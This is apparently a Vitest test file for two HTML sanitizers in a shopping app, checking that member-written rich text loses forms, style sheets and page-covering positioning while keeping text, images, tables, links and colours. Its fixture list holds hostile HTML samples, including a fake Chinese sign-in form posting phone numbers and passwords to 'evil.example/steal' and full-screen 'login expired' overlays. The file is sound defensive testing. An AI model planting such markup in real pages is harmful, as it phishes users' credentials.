import { describe, expect, it } from 'vitest'
import { sanitizeHtml, sanitizeWebHtml } from './sanitize'

const both = [['sanitizeHtml', sanitizeHtml], ['sanitizeWebHtml', sanitizeWebHtml]] as const

const dom = (html: string) => {
  const d = document.createElement('div')
  d.innerHTML = html
  return d
}

// What member-written text has been seen to try: a sign-in box of its own over the app's bars.
const HOSTILE: Array<[string, string]> = [
  ['a form posting elsewhere', '<form action="https://evil.example/steal" method="post"><input name="phone" placeholder="手机号"><input type="password" name="pwd"><button>登录</button></form>'],
  ['fields without a form', '<input name="phone"><textarea>x</textarea><select><option>1</option></select>'],
  ['a button that posts a form by id', '<button form="f" formaction="https://evil.example/x">登录</button>'],
  ['a style sheet', '<style>body{display:none}.van-nav-bar{visibility:hidden}</style><p>正文</p>'],
  ['fixed over the page', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">登录已失效，请重新登录</div>'],
  ['absolute, shouted and commented', '<div style="POSITION: Absolute !important; top:0; left:0">盖</div><div style="position:/**/fixed">盖</div>'],
  ['sticky', '<div style="position:sticky;top:0">粘</div>'],
  ['a huge z-index', '<p style="position:relative;z-index:2147483647;top:-400px">上移</p>'],
  ['an open dialog', '<dialog open>登录</dialog>'],
  ['a popover', '<div popover="manual" id="p">弹</div><a popovertarget="p">开</a>'],
  ['svg carrying a style sheet and a fixed box', '<svg><style>*{position:fixed}</style><rect style="position:fixed" width="9" height="9"/></svg>'],
]

describe('rich text loses forms, style sheets and styles that leave the flow', () => {
  describe.each(both)('%s', (_n, clean) => {
    it.each(HOSTILE)('%s', (_c, html) => {
      const el = dom(clean(html))
      expect(el.querySelector('form, input, button, select, textarea, option, style, dialog, [popover], [popovertarget], [formaction], [action]')).toBeNull()
      for (const e of el.querySelectorAll<HTMLElement>('[style]')) {
        expect(['', 'static', 'relative']).toContain(e.style.position)
        expect(e.style.zIndex === '' || Math.abs(Number(e.style.zIndex)) <= 9).toBe(true)
        expect([e.style.top, e.style.left, e.style.inset]).toEqual(['', '', ''])
      }
    })

    it('keeps what descriptions use: text, pictures, tables, links, colours and sizes', () => {
      const html = '<p style="color:#e4393c;font-size:16px">面料<b>爆款</b></p><img src="https://img.example/a.png" width="300"><table><tr><td style="width:50%">克重</td><td>180g</td></tr></table><a href="https://a.example/x">说明书</a><span style="position:relative;z-index:2">标</span>'
      const el = dom(clean(html))
      expect(el.querySelector('p')?.getAttribute('style')).toBe('color:#e4393c;font-size:16px')
      expect(el.querySelector('img')?.getAttribute('src')).toBe('https://img.example/a.png')
      expect(el.querySelector('td')?.style.width).toBe('50%')
      expect(el.querySelector('a')?.getAttribute('href')).toBe('https://a.example/x')
      expect([el.querySelector('span')?.style.position, el.querySelector('span')?.style.zIndex]).toEqual(['relative', '2'])
      expect(el.textContent).toBe('面料爆款克重180g说明书标')
    })

    it('a fixed box keeps its text and its colours, only its place goes', () => {
      const el = dom(clean('<div style="position:fixed;top:0;color:red">登录已失效</div>'))
      expect(el.querySelector('div')?.getAttribute('style')?.replace(/\s/g, '')).toBe('color:red;')
      expect(el.textContent).toBe('登录已失效')
    })
  })
})
